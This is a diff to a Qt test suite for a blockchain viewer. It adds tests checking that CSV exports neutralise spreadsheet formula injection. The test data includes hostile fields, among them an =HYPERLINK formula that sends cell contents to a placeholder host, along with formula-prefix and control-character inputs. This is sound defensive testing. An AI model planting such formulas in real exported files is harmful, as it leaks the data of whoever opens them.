@@ -32,6 +32,7 @@
 #include "sealing/payload.hpp"
 #include "support/json_text.hpp"
 #include "viewer/blockchain_viewer_gui.hpp"
+#include "viewer/history_csv.hpp"
 #include "viewer/history_display.hpp"
 #include "viewer/history_table.hpp"
 #include "viewer/viewer_dialogs.hpp"
@@ -54,16 +55,21 @@ struct Harness {
     std::vector<Dialog> file_requests;  // title and filters
     QString next_choice;
     QString next_save;
-    BlockchainViewerGUI gui{&root, ViewerDialogs{
-                                       [this](const QString& t, const QString& m) {
-                                           errors.push_back({t, m});
-                                       },
-                                       [this](const QString& t, const QString& f) {
-                                           file_requests.push_back({t, f});
-                                           return next_choice;
-                                       },
-                                       [this](const QString&, const QString&) { return next_save; },
-                                   }};
+    std::vector<QString> suggested_saves;
+    BlockchainViewerGUI gui{&root,
+                            ViewerDialogs{
+                                [this](const QString& t, const QString& m) {
+                                    errors.push_back({t, m});
+                                },
+                                [this](const QString& t, const QString& f) {
+                                    file_requests.push_back({t, f});
+                                    return next_choice;
+                                },
+                                [this](const QString&, const QString&, const QString& suggested) {
+                                    suggested_saves.push_back(suggested);
+                                    return next_save;
+                                },
+                            }};
 
     QString load(const QString& path) {
         gui.set_file_path(path);
@@ -541,6 +547,57 @@ class ViewerWindowTest : public QObject {
                                                   QString::fromStdString(hostile));
         QVERIFY(inspected);
         QVERIFY(!watch.opened());
+    }
+
+    void csv_fields_are_safe_in_a_spreadsheet_data() {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("field");
+        QTest::newRow("formula") << QString("=HYPERLINK(\"http://x/?\"&A1,\"y\")")
+                                 << QString("\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"y\"\")\"");
+        QTest::newRow("plus") << QString("+1") << QString("'+1");
+        QTest::newRow("minus") << QString("-2+3") << QString("'-2+3");
+        QTest::newRow("at") << QString("@SUM(A1)") << QString("'@SUM(A1)");
+        QTest::newRow("tab") << QString("\t=1") << QString("'\\t=1");
+        QTest::newRow("carriage return") << QString("\r=1") << QString("'\\r=1");
+        QTest::newRow("controls inside")
+            << QString::fromUtf8("a\nb\x1b[2J\u202ec") << QString("a\\nb\\x1b[2J\\u202ec");
+        QTest::newRow("formula sign later") << QString("a=b") << QString("a=b");
+        QTest::newRow("separator") << QString("a, b") << QString("\"a, b\"");
+        QTest::newRow("empty") << QString() << QString();
+    }
+    void csv_fields_are_safe_in_a_spreadsheet() {
+        QFETCH(QString, text);
+        QFETCH(QString, field);
+        QCOMPARE(csv_field(text), field);
+    }
+
+    // Records of formulas: the file the export writes holds every one as text, is named
+    // with ".csv" when the name typed has none, and the dialog starts next to the container.
+    void csv_export_of_hostile_records() {
+        Blockchain chain;
+        const std::string users[] = {
+            "=HYPERLINK(\"http://x\",\"y\")", "+1", "-1", "@A1", "\tx", "\rx"};
+        for (int i = 0; i < 6; ++i) {
+            Timestamp at;
+            at.utc_micros = (1'700'000'000LL + i) * 1'000'000;
+            chain.add_block(
+                Block::made_at(at, "d", chain.last_hash(), "Encrypt", "f", users[i], "=1+1"));
+        }
+        Harness h;
+        h.load(sealed("formulas.v1.png", chain.to_json()));
+        h.next_save = path("typed name");
+        h.root.findChild<QPushButton*>("export_button")->click();
+        QCOMPARE(h.suggested_saves, std::vector<QString>{path("formulas.v1_history.csv")});
+        QFile csv(path("typed name.csv"));
+        QVERIFY(csv.open(QIODevice::ReadOnly));
+        const QStringList lines =
+            QString::fromUtf8(csv.readAll()).split("\r\n", Qt::SkipEmptyParts);
+        QCOMPARE(lines.size(), 7);
+        for (int r = 1; r < lines.size(); ++r) {
+            const QString user = lines[r].section(',', 1);  // the rest from the user on
+            QVERIFY2(user.startsWith("'") || user.startsWith("\"'"), qPrintable(lines[r]));
+            QVERIFY2(lines[r].contains(",Encrypt,'=1+1,"), qPrintable(lines[r]));
+        }
     }
 
     void table_shows_rows_order_verdict_and_csv() {
